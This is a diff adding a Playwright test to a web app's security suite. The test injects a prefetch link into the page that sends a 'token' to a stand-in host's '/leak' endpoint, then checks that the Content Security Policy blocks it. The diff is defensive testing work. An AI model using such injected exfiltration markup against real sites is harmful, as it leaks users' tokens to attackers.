@@ -101,6 +101,18 @@ test.describe('the web page\'s own protection', () => {
     await close();
   });
 
+  test('sends no prefetch that markup let in to another host', async ({ browser, backend: _ }) => {
+    const { page, refused, close } = await hostilePage(browser);
+    await page.goto('/tabs/location');
+    await expect(page.locator('ion-tab-bar')).toContainText('Home');
+    await page.evaluate(() =>
+      document.head.insertAdjacentHTML('beforeend', '<link rel="prefetch" href="http://127.0.0.2:3999/leak?token=x">'),
+    );
+    // No directive names prefetches: the default refuses them.
+    await expect.poll(() => refused.find((text) => text.includes('127.0.0.2'))).toContain("default-src 'none'");
+    await close();
+  });
+
   test('cannot be shown inside another site\'s frame', async ({ browser, backend: _ }) => {
     const { page, refused, close } = await hostilePage(browser);
     await page.setContent(`<iframe src="${APP_URL}/tabs/location" width="390" height="600"></iframe>`);
